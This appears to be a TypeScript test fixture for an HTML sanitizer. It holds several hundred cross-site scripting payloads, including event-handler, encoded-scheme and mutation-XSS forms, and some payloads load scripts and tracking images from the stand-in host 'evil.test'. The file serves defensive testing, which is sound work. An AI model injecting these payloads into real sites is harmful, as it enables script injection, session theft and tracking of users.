// Hostile payloads, written for this suite. Each one, if it ever ran, would raise the page's
// flag (`__pwned`), open a dialog, ask a foreign host for something or leave the app; each
// carries `data-pwn` on its element so a plain sink that made an element of it shows it.

/** The foreign host every payload reaches for; no request may ever go there. */
export const EVIL = 'evil.test';
/**
 * Holds no spaces, quotes or angle brackets, so the same text fits a script body, a `javascript:`
 * address and an unquoted attribute; a space would end the value in `onerror=__pwned=1`. Framed
 * payloads put `parent.` before it to reach the outer page. The name must match the flag that
 * `TRAPS` sets up, and some entries below spell it out by hand, so a rename has to cover those
 * too.
 */
const RUN = '__pwned=1';
/**
 * `TRAPS` replaces `alert` with a function that raises the same flag, so this script and `RUN` are
 * noticed in the same way.
 */
const ALERT = 'alert(1)';

/**
 * A name's position decides its element and script in `withEvent`, with the pairings repeating
 * every 15 names. Inserting one in the middle therefore reshuffles all those after it, and any
 * change in length moves the ids of the scheme payloads that follow.
 */
const EVENTS = [
  'onerror',
  'onload',
  'onclick',
  'ondblclick',
  'onmousedown',
  'onmouseup',
  'onmouseover',
  'onmouseenter',
  'onmouseleave',
  'onmousemove',
  'onmouseout',
  'onpointerdown',
  'onpointerup',
  'onpointerover',
  'onpointerenter',
  'onpointermove',
  'ontouchstart',
  'ontouchend',
  'ontouchmove',
  'onfocus',
  'onfocusin',
  'onblur',
  'onfocusout',
  'onkeydown',
  'onkeyup',
  'onkeypress',
  'oninput',
  'onchange',
  'onselect',
  'onsubmit',
  'onreset',
  'oninvalid',
  'onscroll',
  'onwheel',
  'oncopy',
  'oncut',
  'onpaste',
  'ondrag',
  'ondragstart',
  'ondragend',
  'ondragover',
  'ondrop',
  'onanimationstart',
  'onanimationend',
  'onanimationiteration',
  'ontransitionend',
  'ontransitionrun',
  'ontoggle',
  'onbeforetoggle',
  'onplay',
  'onplaying',
  'onpause',
  'oncanplay',
  'onloadstart',
  'onloadeddata',
  'onloadedmetadata',
  'onprogress',
  'onsuspend',
  'onemptied',
  'onstalled',
  'onwaiting',
  'onvolumechange',
  'onbegin',
  'onend',
  'onrepeat',
  'onauxclick',
  'oncontextmenu',
  'onbeforeinput',
  'onsearch',
  'onshow',
  'onpageshow',
  'onhashchange',
  'onpopstate',
  'onmessage',
  'onresize',
  'onunload',
  'onbeforeunload',
  'onselectstart',
  'onselectionchange',
  'onformdata',
  'onsecuritypolicyviolation',
];

/** An element that fires `event` on its own or as soon as it is touched. */
function withEvent(event: string, i: number): string {
  // Every third event calls `alert` and the others set the flag. Index 0, `onerror`, gives an
  // image with `alert(1)`; index 4, `onmousedown`, gives a video with `__pwned=1`, as 4 % 3 is 1
  // and 4 % 5 is 4.
  const js = i % 3 === 0 ? ALERT : RUN;
  switch (i % 5) {
    case 0:
      // The source `x` is not meant to be an image, so the load fails and `onerror` fires without
      // a touch.
      return `<img data-pwn src=x ${event}="${js}">`;
    case 1:
      return `<svg data-pwn ${event}="${js}"><rect width=10 height=10 /></svg>`;
    case 2:
      // A div takes focus only with a tabindex; without it, focus and key events would not reach
      // the element itself.
      return `<div data-pwn tabindex=1 autofocus style="animation:x 1s" ${event}="${js}">x</div>`;
    case 3:
      // A details element that starts out open fires its toggle event without being tapped.
      return `<details data-pwn open ${event}="${js}"><summary>x</summary></details>`;
    default:
      // HTML attribute names ignore case, so the upper-case handler still works, while a filter
      // comparing exact lower-case names would miss it. The value has no quotes, which holds only
      // while both scripts are free of spaces.
      return `<video data-pwn src=x autoplay ${event.toUpperCase()}=${js}></video>`;
  }
}

/**
 * Spellings that a filter must see through as a browser does. URL parsing drops tabs and line
 * breaks inside an address and control characters in front of it, so `java\tscript:` still means
 * `javascript:`. The HTML parser resolves character references in attributes, even numeric ones
 * without a semicolon. A few entries, such as the one with `%3A`, are no working scheme in a
 * browser and check that near misses do no harm either.
 */
const SPLIT_SCHEMES = [
  'javascript:',
  'JaVaScRiPt:',
  'java\tscript:',
  'java\nscript:',
  'java\rscript:',
  'java\u0000script:',
  ' \u0001javascript:',
  'jav&#x09;ascript:',
  'jav&#x0A;ascript:',
  'jav&#13;ascript:',
  '&#106;avascript:',
  '&#x6A;avascript&#x3A;',
  '&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058',
  'javascript&colon;',
  'javascript&#58;',
  'javascript%3A',
  'vbscript:',
  'data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd25lZD0xPC9zY3JpcHQ+',
  'data:text/html,<script>parent.__pwned=1</script>',
  'livescript:',
];

/**
 * Each function sets a scheme followed by `RUN` into one kind of address attribute. The attributes
 * are in double quotes, so a scheme containing a double quote would break out of its value and
 * test something else. The frame loads by itself, while the links, the area and the form need a
 * tap.
 */
const URL_HOSTS = [
  (s: string) => `<a data-pwn href="${s}${RUN}">tap</a>`,
  (s: string) =>
    `<map name=m><area data-pwn shape=rect coords=0,0,99,99 href="${s}${RUN}"></map><img usemap=#m src=x>`,
  (s: string) => `<iframe data-pwn src="${s}${RUN}"></iframe>`,
  (s: string) => `<form data-pwn action="${s}${RUN}"><button>go</button></form>`,
  (s: string) => `<svg><a data-pwn xlink:href="${s}${RUN}"><text y=20>tap</text></a></svg>`,
];

/**
 * Each entry is a fragment of its own, and many are left unbalanced on purpose. Joined into one
 * string, `<plaintext>`, `<!--` or an open `<textarea>` can swallow the payloads after it, so mind
 * what follows them in a batch. Not every entry runs a script: the style entries cover or displace
 * the screen or ask for a file, and some are plain text that must stay text. The escaped `\${` is
 * needed to keep a literal dollar and brace around `RUN`.
 */
const FIXED = [
  `<script data-pwn>${RUN}</script>`,
  `<ScRiPt>${RUN}</sCrIpT>`,
  `<script src="//${EVIL}/x.js"></script>`,
  `<script>/*</script><script>*/${RUN}</script>`,
  `<scr<script>ipt>${RUN}</script>`,
  `"><script>${RUN}</script>`,
  `'><script>${RUN}</script>`,
  `</textarea><script>${RUN}</script>`,
  `</title><script>${RUN}</script>`,
  `<script type="module">${RUN}</script>`,
  // SVG and MathML
  `<svg><script>${RUN}</script></svg>`,
  `<svg><script href="data:,${RUN}" /></svg>`,
  `<svg><animate onbegin="${RUN}" attributeName=x dur=1s />`,
  `<svg><set attributeName=onload to="${RUN}" /></svg>`,
  `<svg><a><animate attributeName=href values="javascript:${RUN}" /><text y=20>x</text></a></svg>`,
  `<svg><foreignObject><img src=x onerror="${RUN}"></foreignObject></svg>`,
  `<svg><style><img src=x onerror="${RUN}"></style></svg>`,
  `<svg></p><style><a id="</style><img src=x onerror=${RUN}>">`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
  `<math><mtext><table><mglyph><svg><mtext><style><path id="</style><img onerror=${RUN} src>">`,
  `<math><annotation-xml encoding="text/html"><img src=x onerror="${RUN}"></annotation-xml></math>`,
  `<math href="javascript:${RUN}">tap</math>`,
  `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}">x</maction></math>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  // mutation forms
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<noembed><img title="</noembed><img src=x onerror=${RUN}>">`,
  `<noframes><img title="</noframes><img src=x onerror=${RUN}>">`,
  `<xmp><img title="</xmp><img src=x onerror=${RUN}>">`,
  `<iframe><img title="</iframe><img src=x onerror=${RUN}>">`,
  `<textarea><img title="</textarea><img src=x onerror=${RUN}>">`,
  `<title><img title="</title><img src=x onerror=${RUN}>">`,
  `<style><img title="</style><img src=x onerror=${RUN}>">`,
  `<select><template><img src=x onerror=${RUN}></template></select>`,
  `<table><td><style></table><img src=x onerror=${RUN}>`,
  `<a href="&lt;/a&gt;&lt;img src=x onerror=${RUN}&gt;">x</a>`,
  `<div id="x"><a id="x" name="body"></a></div><img name=getElementById>`,
  `<form id=document><input name=cookie></form>`,
  `<!--><img src=x onerror=${RUN}>-->`,
  `<!--[if gte IE 4]><script>${RUN}</script><![endif]-->`,
  `<![CDATA[><img src=x onerror=${RUN}>]]>`,
  `<?xml version="1.0"?><img src=x onerror=${RUN}>`,
  `<plaintext><img src=x onerror=${RUN}>`,
  // srcdoc, frames, objects
  `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`,
  `<iframe srcdoc="&lt;img src=x onerror=parent.${RUN}&gt;"></iframe>`,
  `<iframe src="//${EVIL}/"></iframe>`,
  `<object data="data:text/html,<script>parent.${RUN}</script>"></object>`,
  `<embed src="javascript:${RUN}">`,
  `<frameset onload="${RUN}">`,
  `<portal src="//${EVIL}/"></portal>`,
  // meta refresh and base
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<meta http-equiv="refresh" content="0;url=//${EVIL}/">`,
  `<meta http-equiv="refresh" content="0; URL='https://${EVIL}/'">`,
  `<base href="//${EVIL}/"><a href="x.html">x</a>`,
  `<link rel=stylesheet href="//${EVIL}/x.css">`,
  `<link rel=import href="//${EVIL}/x.html">`,
  `<link rel=prefetch href="//${EVIL}/p">`,
  // CSS that positions or loads
  `<div style="position:fixed;inset:0;z-index:99999;background:#fff" data-pwn-box>假的按钮</div>`,
  `<div style="position:absolute;top:-500px;left:0;width:100vw;height:200vh">x</div>`,
  `<p style="margin:-1000px 0 0 -1000px">x</p>`,
  `<div style="width:99999px;height:99999px">x</div>`,
  `<div style="transform:scale(50)">x</div>`,
  `<div style="background:url(//${EVIL}/bg.png)">x</div>`,
  `<div style="background-image:image-set(url(//${EVIL}/a.png) 1x)">x</div>`,
  `<div style="list-style:url(//${EVIL}/l.png)"><li>x</li></div>`,
  `<div style="cursor:url(//${EVIL}/c.cur),auto">x</div>`,
  `<div style="border-image:url(//${EVIL}/b.png) 30">x</div>`,
  `<div style="mask:url(//${EVIL}/m.svg)">x</div>`,
  `<style>@import "//${EVIL}/x.css";</style>`,
  `<style>body{background:url(//${EVIL}/y.png)}</style>`,
  `<style>*{display:none!important}</style>`,
  `<style>@font-face{font-family:x;src:url(//${EVIL}/f.woff)}</style>`,
  `<div style="behavior:url(//${EVIL}/x.htc);-moz-binding:url(//${EVIL}/x.xml)">x</div>`,
  `<div style="width:expression(${ALERT})">x</div>`,
  `<svg><image href="//${EVIL}/i.png" /></svg>`,
  `<img src="//${EVIL}/tracker.gif">`,
  `<img srcset="//${EVIL}/s.png 2x">`,
  `<picture><source srcset="//${EVIL}/p.png"><img src=x></picture>`,
  `<video poster="//${EVIL}/p.png"></video>`,
  `<a ping="//${EVIL}/ping" href="https://${EVIL}/">x</a>`,
  // templates and noscript
  `<template><img src=x onerror="${RUN}"></template>`,
  `<template><script>${RUN}</script></template>`,
  `<template shadowrootmode="open"><img src=x onerror="${RUN}"></template>`,
  `<div><template shadowrootmode=open><script>${RUN}</script></template></div>`,
  `<noscript><img src=x onerror="${RUN}"></noscript>`,
  `<noscript><style></noscript><img src=x onerror="${RUN}">`,
  // unclosed tags
  `<img src=x onerror="${RUN}"`,
  `<img src=x onerror=${RUN}//`,
  `<svg onload=${RUN}//`,
  `<a href="javascript:${RUN}"`,
  `<iframe src="javascript:${RUN}"`,
  `<script>${RUN}`,
  `<style>`,
  `<textarea>`,
  `<title>`,
  `<!--`,
  `<div style="position:fixed;inset:0"`,
  `<b>unclosed <i>nested <u>tags`,
  `<img src="x`,
  `</div></div></div></body></html><script>${RUN}</script>`,
  `<table><tr><td>cell`,
  // the rest of the old favourites
  `<body onload="${RUN}">`,
  `<input autofocus onfocus="${RUN}">`,
  `<select autofocus onfocus="${RUN}"></select>`,
  `<textarea autofocus onfocus="${RUN}"></textarea>`,
  `<keygen autofocus onfocus="${RUN}">`,
  `<marquee onstart="${RUN}">x</marquee>`,
  `<button formaction="javascript:${RUN}">x</button>`,
  `<input type=image src=x onerror="${RUN}">`,
  `<isindex action="javascript:${RUN}" type=image>`,
  `<object data="javascript:${RUN}"></object>`,
  `<video><source onerror="${RUN}"></video>`,
  `<audio src=x onerror="${RUN}"></audio>`,
  `<img src="x" onerror="&#95;&#95;pwned=1">`,
  `<img src=x onerror=eval(atob('X19wd25lZD0x'))>`,
  `<img src=x onerror=window['__pw'+'ned']=1>`,
  `<img src=x:alert(alt) onerror=eval(src) alt=0>`,
  `<img """><script>${RUN}</script>">`,
  `<img src=\`x\`onerror=${RUN}>`,
  `<img/src/onerror=${RUN}>`,
  `<img\tsrc=x\tonerror=${RUN}>`,
  `<img\nsrc=x\nonerror=${RUN}>`,
  `<img src=x onerror\u000c=${RUN}>`,
  `<div onmouseover="${RUN}" style="width:100%;height:100%">hover</div>`,
  `<a href="#" onclick="${RUN}">tap</a>`,
  `{{constructor.constructor('${RUN}')()}}`,
  `\${${RUN}}`,
  `javascript:${RUN}`,
  `' onmouseover='${RUN}`,
  `" onfocus="${RUN}" autofocus="`,
  `&lt;script&gt;${RUN}&lt;/script&gt;`,
  `%3Cscript%3E${RUN}%3C/script%3E`,
  `\u003cscript\u003e${RUN}\u003c/script\u003e`,
  `＜script＞${RUN}＜/script＞`,
  `<scrİpt>${RUN}</scrİpt>`,
];

export interface Payload {
  /**
   * The position in `payloads`, counted from 0. It changes when an entry is inserted earlier, so
   * it identifies a payload only within one state of the lists.
   */
  id: number;
  html: string;
}

/**
 * Ids are given after the three lists are joined, which keeps them unique and without gaps. `map`
 * passes the index on to `withEvent` as its second argument, and the choice of element depends on
 * it. The last 100 entries are 20 schemes times 5 hosts, grouped by scheme: offset 7 among them is
 * scheme 1, `JaVaScRiPt:`, in host 2, the iframe.
 */
export const payloads: Payload[] = [
  ...FIXED,
  ...EVENTS.map(withEvent),
  ...SPLIT_SCHEMES.flatMap((s) => URL_HOSTS.map((h) => h(s))),
].map((html, id) => ({ id, html }));

/** Groups of `n`, each tagged so that a fault can be traced back to its payloads. */
export function batches<T>(xs: readonly T[], n: number): T[][] {
  const out: T[][] = [];
  // Keeps the order and lets the last group be shorter: seven items with `n` = 3 give groups of 3,
  // 3 and 1, and an empty list gives no groups. `n` must be positive, since with 0 the index would
  // never advance.
  for (let i = 0; i < xs.length; i += n) out.push(xs.slice(i, i + n));
  return out;
}
